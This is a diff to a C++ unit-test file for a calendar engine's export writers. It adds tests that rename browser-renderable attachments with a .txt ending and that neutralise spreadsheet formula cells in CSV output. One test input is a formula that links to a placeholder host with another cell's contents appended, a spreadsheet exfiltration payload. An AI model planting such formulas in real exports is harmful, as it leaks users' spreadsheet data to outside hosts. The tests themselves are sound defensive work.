@@ -3,11 +3,13 @@
 #include <gtest/gtest.h>
 
 #include "calendar-engine/base64.h"
+#include "calendar-engine/safe_name.h"
 #include "calendar-engine/writers/csv_cell.h"
 #include "calendar-engine/writers/ics_folding.h"
 #include "calendar-engine/writers/mboxrd.h"
 #include "calendar-engine/writers/mime_text.h"
 #include "calendar-engine/writers/naming.h"
+#include "calendar-engine/writers/passive_name.h"
 #include "platform/utf8.h"
 
 namespace calyvex::calendar_engine::writers {
@@ -50,6 +52,47 @@ TEST(NumberedName, puts_the_number_before_the_extension) {
     EXPECT_EQ(numbered_name("a.b.ics", 3), "a.b (3).ics");
     EXPECT_EQ(numbered_name("folder", 2), "folder (2)");
     EXPECT_EQ(numbered_name(".hidden", 2), ".hidden (2)");
+}
+
+TEST(PassiveFileName, adds_txt_to_what_a_browser_would_render_and_keeps_every_other_name) {
+    struct Case {
+        std::string name;
+        std::string media_type;
+        std::string bytes;
+        std::string saved;
+    };
+    const std::string html = "<html><script>x()</script></html>";
+    const std::vector<Case> cases = {
+        {"agenda.html", "text/html", html, "agenda.html.txt"},
+        {"Agenda.HTM", "application/octet-stream", "x", "Agenda.HTM.txt"},
+        {"evil.svg", "image/svg+xml", "<svg/>", "evil.svg.txt"},
+        {"page.xhtml", "application/xhtml+xml", "x", "page.xhtml.txt"},
+        {"feed", "application/atom+xml", "x", "feed.txt"},
+        {"data.xml", "application/octet-stream", "x", "data.xml.txt"},
+        {"tool.js", "text/javascript", "x", "tool.js.txt"},
+        {"report.dat", "text/html", "x", "report.dat.txt"},
+        {"invite.bin", "application/octet-stream", "\xEF\xBB\xBF \r\n<!DOCTYPE html><p>", "invite.bin.txt"},
+        {"note", "application/octet-stream", "<?xml version=\"1.0\"?><x/>", "note.txt"},
+        {"wide", "application/octet-stream", std::string("\xFF\xFE<\0b\0>\0", 8), "wide.txt"},
+        {"notes.txt", "text/plain", html, "notes.txt"},
+        {"picture.png", "image/png", "\x89PNG\r\n", "picture.png"},
+        {"report.pdf", "application/pdf", "%PDF-1.7", "report.pdf"},
+        {"less.than", "text/plain", "<basic> is not a tag", "less.than"},
+        {"math.csv", "text/csv", "a<b,c", "math.csv"},
+    };
+    for (const Case& c : cases) {
+        Attachment attachment;
+        attachment.media_type = c.media_type;
+        EXPECT_EQ(passive_file_name(attachment, c.name, c.bytes), c.saved) << c.name;
+    }
+    // A name at the limit gives way so that the added ending fits.
+    Attachment page;
+    page.media_type = "text/html";
+    const std::string long_name = std::string(MAX_NAME_BYTES - 5, 'a') + ".html";
+    const std::string saved = passive_file_name(page, long_name, "");
+    EXPECT_LE(saved.size(), MAX_NAME_BYTES);
+    EXPECT_TRUE(saved.starts_with(std::string(MAX_NAME_BYTES - 5, 'a')));
+    EXPECT_TRUE(saved.ends_with(".txt"));
 }
 
 TEST(IcsFolding, folds_at_75_octets_never_inside_a_character) {
@@ -107,11 +150,14 @@ TEST(MimeText, headers_stay_ascii_and_decode_to_their_text) {
     EXPECT_EQ(base64_encode("Hello, world!", 8), "SGVsbG8s\r\nIHdvcmxk\r\nIQ==\r\n");
 }
 
-TEST(CsvRecord, quotes_only_what_needs_quoting_and_guards_no_formula) {
-    EXPECT_EQ(csv_record({"a", "b c", "=1+2", "@x"}), "a,b c,=1+2,@x\r\n");
+TEST(CsvRecord, quotes_only_what_needs_quoting_and_guards_cells_a_spreadsheet_would_run) {
+    EXPECT_EQ(csv_record({"a", "b c", "1+2=3", "x@y", "'quoted"}), "a,b c,1+2=3,x@y,'quoted\r\n");
     EXPECT_EQ(csv_record({"say \"hi\"", "a,b", "line\nbreak", "cr\r"}),
               "\"say \"\"hi\"\"\",\"a,b\",\"line\nbreak\",\"cr\r\"\r\n");
     EXPECT_EQ(csv_record({"", ""}), ",\r\n");
+    EXPECT_EQ(csv_record({"=1+2", "+1", "-1", "@SUM(A1)", "\tx", "\rx"}), "'=1+2,'+1,'-1,'@SUM(A1),'\tx,\"'\rx\"\r\n");
+    EXPECT_EQ(csv_record({"=HYPERLINK(\"http://x.invalid/?d=\"&B2,\"Open\")"}),
+              "\"'=HYPERLINK(\"\"http://x.invalid/?d=\"\"&B2,\"\"Open\"\")\"\r\n");
 }
 
 TEST(Mboxrd, quotes_every_from_line_once_more_and_ends_with_an_empty_line) {
